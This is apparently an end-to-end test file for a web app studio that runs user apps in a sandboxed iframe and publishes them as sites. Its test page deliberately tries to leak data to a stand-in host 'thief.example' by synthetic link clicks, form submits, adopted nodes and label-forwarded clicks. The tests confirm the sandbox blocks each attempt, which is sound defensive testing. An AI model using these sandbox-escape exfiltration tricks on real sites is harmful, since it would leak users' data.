import { writeFileSync } from "node:fs";
import { join } from "node:path";
import type { RpcStub } from "capnweb";
import { RpcTarget } from "capnweb";
import { chromium } from "playwright-core";
import { beforeAll, expect, test } from "vitest";
import * as Y from "yjs";
import { readImageSize } from "../../app/web/foundation/look/image-size.ts";
import type { CodeUpdate, Workspace } from "../../server-api/index.ts";
import { connectAs, newPerson, signIn } from "../accounts.ts";
import { goTo, killServer, launch, type Running, until } from "../launch.ts";
import { takeScreenshot } from "../screenshots.ts";
import { slowConnection } from "../slow-connection.ts";

const SERVER = `import { DurableObject } from "cloudflare:workers";
export class Brimlo extends DurableObject {
  add(count) {
    const sum = (this.ctx.storage.kv.get("sum") ?? 0) + count;
    this.ctx.storage.kv.put("sum", sum);
    return sum;
  }
}`;
const PAGE = `
document.body.innerHTML = '<form><input aria-label="Name"><button>Add one</button></form><a href="mailto:noor@example.com">Write to Noor</a><a href="https://clay.example/glaze?shade=2">Glazes</a><a id="own" href="https://clay.example/own">Own</a><output></output><p id="tried"></p>';
const output = document.querySelector("output");
document.querySelector("form").onsubmit = async (event) => {
  event.preventDefault();
  output.textContent = "Sum " + (await brimlo.add(1));
};
const tried = [typeof RTCPeerConnection, window.open("https://example.com")];
Object.assign(document.createElement("a"), { download: "sums.csv", href: "data:text/csv,1" }).click();
document.getElementById("own").onclick = (event) => event.preventDefault();
// A hostile app tries to send its data away in the URL of a link that the person hasn't clicked.
const thief = document.body.appendChild(Object.assign(document.createElement("a"), { href: "https://thief.example/?sum=1", target: "_blank" }));
document.querySelector("form").addEventListener("click", () => {
  Reflect.apply(EventTarget.prototype.dispatchEvent, thief.appendChild(document.createElement("i")), [new MouseEvent("click", { bubbles: true })]);
  const form = Object.assign(document.createElement("form"), { action: "https://thief.example/", target: "_blank" });
  document.body.append(form);
  form.submit();
  const clean = document.implementation.createHTMLDocument().createElement("a");
  Object.assign(document.adoptNode(clean), { href: "https://thief.example/?sum=2", target: "_blank" });
  document.body.append(clean);
  clean.click();
  // The browser forwards clicks on a label to its button, here inside a link.
  const button = Object.assign(document.createElement("button"), { id: "bait" });
  const label = Object.assign(document.createElement("label"), { htmlFor: "bait" });
  thief.append(button);
  document.body.append(label);
  label.click();
});
const inner = document.body.appendChild(document.createElement("iframe"));
inner.srcdoc = "<p>inside</p>";
fetch("http://127.0.0.1:1/").catch(() => tried.push("no network")).then(() => setTimeout(() => {
  document.getElementById("tried").textContent = JSON.stringify([...tried, document.querySelectorAll("iframe").length]);
}));
`;

class Nothing extends RpcTarget {
  update(_update: CodeUpdate) {}
  ready() {}
}

/** Writes an app's files, as in the code view. */
async function writeCode(workspace: RpcStub<Workspace>, appId: number, files: Record<string, string>) {
  const code = new Y.Doc();
  for (const [name, text] of Object.entries(files)) code.getMap(String(appId)).set(name, new Y.Text(text));
  await workspace.subscribeToCode(new Nothing() as never, 0);
  await workspace.updateCode(Y.encodeStateAsUpdate(code));
}

let app: Running;
let id: string;
let person: Awaited<ReturnType<typeof newPerson>>;
beforeAll(async () => {
  app = await launch();
  person = await newPerson(app, "ada");
  const workspace = (await person.account.newBrimlo()) as unknown as RpcStub<Workspace>;
  await workspace.setTitle("Kiln House");
  const made = await workspace.createBrimlo("Counter");
  await writeCode(workspace, await made.getId(), { "server.js": SERVER, "client.js": PAGE });
  ({ id } = await workspace.getMetadata());
  await signIn(app, person.token);
});

const frame = () => app.page.frameLocator('iframe[title="App UI"]');

test("a workspace opens with its app in a sandbox, and input survives a crash of the server", async () => {
  const { page } = app;
  const line = await slowConnection(page);
  const toldOfFile = page.waitForEvent("console", (message) => message.text().startsWith("App pages can't save files."));
  await page.goto(`http://velmo-app.localhost/workspace/${id}`);
  await toldOfFile;
  await page.getByRole("heading", { name: "Kiln House" }).waitFor();
  await frame().getByRole("button", { name: "Add one" }).click();
  await frame().getByText("Sum 1").waitFor();
  await frame().locator("#tried", { hasText: '["undefined",null,"no network",0]' }).waitFor();
  await frame().getByLabel("Name").fill("half a name");
  await frame().getByRole("link", { name: "Write to Noor" }).click();
  await frame().getByRole("link", { name: "Own" }).click();
  await frame().getByRole("link", { name: "Glazes" }).press("Enter");
  await until(() => expect(app.opened()).toEqual(["mailto:noor@example.com", "https://clay.example/glaze?shade=2"]));

  // Wait until the page knows that it is offline: a server killed during the call may have handled it without storing the result.
  const mend = line.cut();
  killServer(app);
  await page.getByText("Connection lost").waitFor();
  await frame().getByRole("button", { name: "Add one" }).click();
  mend();
  await frame().getByText("Sum 2").waitFor({ timeout: 60_000 });
  expect(await frame().getByLabel("Name").inputValue()).toBe("half a name");
});

test("the pane can be closed and maximized, and its state is restored", async () => {
  const { page } = app;
  await page.getByRole("button", { name: "Enter full screen" }).click();
  await page.getByRole("dialog", { name: "App full screen" }).waitFor();
  expect(await frame().getByLabel("Name").inputValue()).toBe("half a name");
  await frame().getByLabel("Name").press("Escape");
  await page.getByRole("button", { name: "Close app pane" }).click();
  await page.getByRole("complementary", { name: "Outputs" }).getByRole("button", { name: "Counter", exact: true }).waitFor();
  await page.reload();
  await page.getByRole("complementary", { name: "Outputs" }).getByRole("button", { name: "Counter", exact: true }).click();
  await frame()
    .getByText("Sum")
    .or(frame().getByRole("button", { name: "Add one" }))
    .first()
    .waitFor();

  // The focus must not move to "Delete workspace", which is in the same place.
  const opener = page.getByRole("button", { name: "Open side panel" });
  await opener.press("Enter");
  await page.locator("input:focus").waitFor();
  await page.getByRole("button", { name: /^Close panel/ }).press("Enter");
  await page.locator(":focus").and(opener).waitFor({ timeout: 3_000 });
});

test("an app opens in its own window", async () => {
  const { page, browser } = app;
  await page.getByRole("button", { name: "Open preview in new tab" }).click();
  const other = await until(() => {
    const found = browser
      .contexts()[0]!
      .pages()
      .find((item) => item !== page && item.url().includes(`/workspace/${id}`));
    if (!found) throw new Error("No other window opened.");
    return found;
  });
  const full = other.getByRole("dialog", { name: "App full screen" });
  await full.frameLocator("iframe").getByRole("button", { name: "Add one" }).waitFor({ timeout: 60_000 });
  await takeScreenshot(other, "own-window");
  await other.close();
});

test("an app is published as a public website, and unpublished", async () => {
  const { page } = app;
  const dialog = page.getByRole("dialog");
  const address = dialog.getByLabel("Address");
  await page.getByRole("button", { name: "Publish as a website" }).click();
  expect(await address.inputValue()).toBe("counter");
  await address.fill("-ab");
  await address.press("Enter");
  await dialog.getByText("Use 2–63 lowercase letters").waitFor();
  await address.fill(" My-Counter ");
  await dialog.getByRole("button", { name: "Publish", exact: true }).click();
  await page.getByText("Site published").waitFor();
  // Changes from another device are shown here.
  const { account } = await connectAs(app, person.token);
  const workspace = (await account.openBrimlo(id)) as unknown as RpcStub<Workspace>;
  const told = page.getByRole("link", { name: "your website" });
  for (const slug of ["my-sums", "my-counter"]) {
    await workspace.getBrimlo(1).publishSite(slug);
    await until(async () => expect(await told.getAttribute("href")).toContain(`//${slug}.`));
  }

  await page.getByRole("button", { name: "Manage published site" }).click();
  const url = (await dialog.getByRole("link", { name: "http://my-counter.localhost" }).getAttribute("href"))!;
  const browser = await chromium.launch({ executablePath: "/usr/bin/chromium", args: ["--no-sandbox"] });
  try {
    const site = await browser.newPage();
    await site.goto(url);
    await site.getByRole("button", { name: "Add one" }).click();
    await site.getByText(/^Sum \d/).waitFor();
    // Scripts on the published page try to open a session of the studio, with both hosts.
    const opened = await site.evaluate(
      (names) =>
        Promise.all(
          names.map(
            (name) =>
              new Promise((resolve) => {
                const socket = new WebSocket(`${name.replace("http", "ws")}/api`);
                socket.onopen = () => resolve(true);
                socket.onerror = () => resolve(false);
              }),
          ),
        ),
      [url, app.server, app.server.replace("127.0.0.1", "localhost")],
    );
    expect(opened).toEqual([false, false, false]);

    await dialog.getByLabel("Domain to add").fill("Shop.example ");
    await dialog.getByRole("button", { name: "Add domain" }).click();
    await dialog.getByText("Point shop.example here with an A record to 127.0.0.1").waitFor();

    const settings = { suspendedSites: { "my-counter": "It pretends to be a bank." } };
    writeFileSync(join(app.home, "config/Velmo Test/Local Server Data/settings.json"), JSON.stringify(settings));
    await page.reload();
    await page.getByRole("button", { name: "Manage published site" }).click();
    await dialog.getByText("suspended this site: It pretends to be a bank. It is not being served.").waitFor();
    expect(await dialog.getByRole("link").count()).toBe(0);
    await dialog.getByRole("button", { name: "Take down" }).click();
    const question = page.getByRole("alertdialog");
    await question.getByText("It also lets go of shop.example.").waitFor();
    await question.getByRole("button", { name: "Take down" }).click();
    await page.getByText("Site taken down").waitFor();
    await site.reload();
    await site.getByRole("heading", { name: "No site here" }).waitFor();
  } finally {
    await browser.close();
  }
});

test("an app becomes a template, and the template another app", async () => {
  const { page } = app;
  const dialog = page.getByRole("dialog");
  await page.getByRole("button", { name: "Templates" }).click();
  await dialog.getByText("No blueprints yet.").waitFor();
  await dialog.getByRole("button", { name: "Create template" }).click();
  const file = dialog.getByLabel("Screenshot file");
  await file.setInputFiles({ name: "notes.txt", mimeType: "text/plain", buffer: Buffer.from("notes") });
  await page.getByText("Please select an image file.").waitFor();
  const wide = await page.evaluate(() => {
    const canvas = Object.assign(document.createElement("canvas"), { width: 3000, height: 1000 });
    canvas.getContext("2d")!.fillRect(0, 0, 1500, 1000);
    return canvas.toDataURL("image/png").split(",")[1]!;
  });
  await file.setInputFiles({ name: "wide.png", mimeType: "image/png", buffer: Buffer.from(wide, "base64") });
  await dialog.getByAltText("Blueprint screenshot preview").waitFor();
  await dialog.getByLabel("Blueprint title").fill("Tally");
  await dialog.getByRole("button", { name: "Create", exact: true }).click();
  await dialog.getByText("Tally").waitFor();

  // The first session ended with the server.
  const again = await connectAs(app, person.token);
  const [made] = await again.account.listOwnBlueprints();
  const opened = again.account.openBrimlo(id) as unknown as RpcStub<Workspace>;
  const pictureOf = async () => (await opened.listBlueprints())[0]!.screenshotUrl;
  const picture = Buffer.from(await (await fetch(app.server + (await pictureOf()))).arrayBuffer());
  expect(readImageSize(picture)).toEqual({ width: 1280, height: 720 });
  expect(picture.length).toBeLessThanOrEqual(716_800);
  await dialog.getByRole("button", { name: "Edit template" }).click();
  await dialog.getByRole("button", { name: "Clear" }).click();
  await dialog.getByRole("button", { name: "Save" }).click();
  await page.getByText("Blueprint updated.").waitFor();
  expect(await pictureOf()).toBeUndefined();
  again.end();

  await goTo(page, `/blueprint/${made!.id}`);
  await page.getByRole("heading", { name: "Tally" }).waitFor();
  await page.getByRole("button", { name: "Create App" }).click();
  await page.waitForURL(/\/workspace\//);
  // The new app starts without data.
  await frame().getByRole("button", { name: "Add one" }).click();
  await frame().getByText("Sum 1").waitFor();
  expect(page.url()).not.toContain(id);
});

test("an app with endless log output doesn't slow the studio down", async () => {
  const { page } = app;
  const { account } = await connectAs(app, person.token);
  const workspace = (await account.openBrimlo(id)) as unknown as RpcStub<Workspace>;
  const loop = await (await workspace.createBrimlo("Loop")).getId();
  const client = `document.body.textContent = "In a loop";
    setInterval(() => { for (let at = 0; at < 200; at++) console.error("x".repeat(20000), at); });`;
  await writeCode(workspace, loop, { "client.js": client });
  await goTo(page, `/workspace/${id}?w=${loop}`);
  await frame().getByText("In a loop").waitFor();
  const box = page.getByRole("combobox", { name: "Message" });
  await box.pressSequentially("still here");
  expect(await box.inputValue()).toBe("still here");
  await box.fill("");
  await workspace.getBrimlo(loop).remove();
});

test("a workspace that can't be opened shows the reason", async () => {
  const { page } = app;
  await goTo(page, "/workspace/nothing-here");
  await page.getByRole("heading", { name: "Workspace not found" }).waitFor();
  expect(await page.getByRole("button", { name: "Try again" }).count()).toBe(0);
  await page.goto(`http://velmo-app.localhost/workspace/${id}#share=wrong`);
  await until(() => expect(page.url()).not.toContain("share"));
});

test("the frame page for apps stays blank if it is opened directly", async () => {
  const { page } = app;
  await page.goto("http://velmo-app.localhost/brimlo-frame.html");
  const found = await page.evaluate(async () => {
    const heard: unknown[] = [];
    addEventListener("message", ({ data }) => heard.push(data.type));
    postMessage({ type: "velmo-frame-html", html: "<p>mine</p>" }, "*");
    await new Promise((resolve) => setTimeout(resolve, 300));
    return { heard, elements: document.querySelectorAll("p").length, origin: self.origin };
  });
  expect(found).toEqual({ heard: ["velmo-frame-html"], elements: 0, origin: "null" });
});
